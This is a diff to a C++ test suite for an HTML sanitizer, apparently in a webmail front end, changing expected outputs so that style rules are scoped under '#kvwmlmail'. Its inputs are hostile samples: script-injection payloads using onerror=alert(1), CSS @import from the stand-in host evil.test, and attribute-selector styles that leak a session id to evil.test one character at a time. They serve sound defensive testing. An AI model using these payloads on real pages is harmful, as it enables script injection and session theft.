@@ -41,7 +41,7 @@ TEST(HtmlSanitizeHostile, NoscriptContentSafeAsTextAndAsMarkup) {
         {"<noembed><style><img title=\"</style><img src=x onerror=alert(1)>\"></style></noembed>",
          "<noembed><style></style><img src=x xxerror=alert(1)>\"></style></noembed>"},
         {"<noscript><style>@import url(http://evil.test/ns.css);</style></noscript>",
-         "<noscript><style>xxxxxxx url(http://evil.test/ns.css);</style></noscript>"},
+         "<noscript><style>@xxxxxx url(http://evil.test/ns.css);</style></noscript>"},
         // the text reading ends inside the value: nothing of the cut tag stays
         {"<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
          "<noscript></noscript><img src=x xxerror=alert(1)>\"></noscript>"},
@@ -92,24 +92,27 @@ TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
     ExpectAll(std::begin(cases), std::end(cases));
 }
 
-// Selectors that match on attribute values would let a style read the
-// front end's URLs (the session id among them) character by character;
-// without their '[' they leave their rule invalid.  attr() goes as well.
+// Selectors that match on the values of attributes that can hold a URL
+// would let a style read the front end's URLs in the mail (the session id
+// among them) character by character; without their '[' they leave their
+// rule invalid.  attr() goes as well.
 TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
     const Case cases[] = {
         {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
-         "<style>imgxsrc^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
-        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>imgx src *= \"rssid=S\" ]{x:y}</style>"},
-        {"<style>[src$=png],[class~=a],[lang|=en],[data-x=y]{}</style>",
-         "<style>xsrc$=png],xclass~=a],xlang|=en],xdata-x=y]{}</style>"},
-        {"<style>img[src/**/^=x]{}</style>", "<style>imgxsrc/**/^=x]{}</style>"},
-        {"<style>img\\5b src^=x]{}</style>", "<style>imgxxx src^=x]{}</style>"},
+         "<style>#kvwmlmail imgxsrc^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
+        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>#kvwmlmail imgx src *= \"rssid=S\" ]{x:y}</style>"},
+        {"<style>[src$=png],[background~=a],[href|=en],[poster=y]{}</style>",
+         "<style>#kvwmlmail xsrc$=png],#kvwmlmail xbackground~=a],#kvwmlmail xhref|=en],#kvwmlmail xposter=y]{}</style>"},
+        {"<style>img[src/**/^=x]{}</style>", "<style>#kvwmlmail imgxsrc/**/^=x]{}</style>"},
+        {"<style>img\\5b src^=x]{}</style>", "<style>#kvwmlmail imgxxx src^=x]{}</style>"},
         {"<div style=\"color:red;[src^=x]{}\"></div>", "<div style=\"color:red;xsrc^=x]{}\"></div>"},
         // nor does attr() show a value as text (for a font per character)
-        {"<style>td::after{content:attr(background)}</style>", "<style>td::after{content:xxxxxbackground)}</style>"},
+        {"<style>td::after{content:attr(background)}</style>",
+         "<style>#kvwmlmail td::after{content:xxxxxbackground)}</style>"},
         {"<p style=\"--x:A\\74tr(src url)\">", "<p style=\"--x:xxxxxxxsrc url)\">"},
         // selectors on the presence of an attribute stay
-        {"<style>a[href]{color:red} td[align] {margin:0}</style>", nullptr},
+        {"<style>a[href]{color:red} td[align] {margin:0}</style>",
+         "<style>#kvwmlmail a[href]{color:red} #kvwmlmail td[align] {margin:0}</style>"},
     };
     ExpectAll(std::begin(cases), std::end(cases));
 }
@@ -122,10 +125,10 @@ TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
         {"<textarea>left open", "<textarea>left open</textarea>"},
         {"<title>t", "<title>t</title>"},
         {"<xmp>x", "<xmp>x</xmp>"},
-        {"<style>p{}", "<style>p{}</style>"},
+        {"<style>p{}", "<style>#kvwmlmail p{}</style>"},
         {"<noscript><b>x", "<noscript><b>x</b></noscript>"},
         {"<noembed>x", "<noembed>x</noembed>"},
-        {"<style>p{}</style", "<style>p{}</style>"},
+        {"<style>p{}</style", "<style>#kvwmlmail p{}</style>"},
         {"<a href=x>link", "<a" REL " href=x>link</a>"},
         {"<a href=x><textarea>t", "<a" REL " href=x><textarea>t</textarea></a>"},
         {"<noscript><a href=x>in</noscript>", "<noscript><a" REL " href=x>in</a></noscript>"},
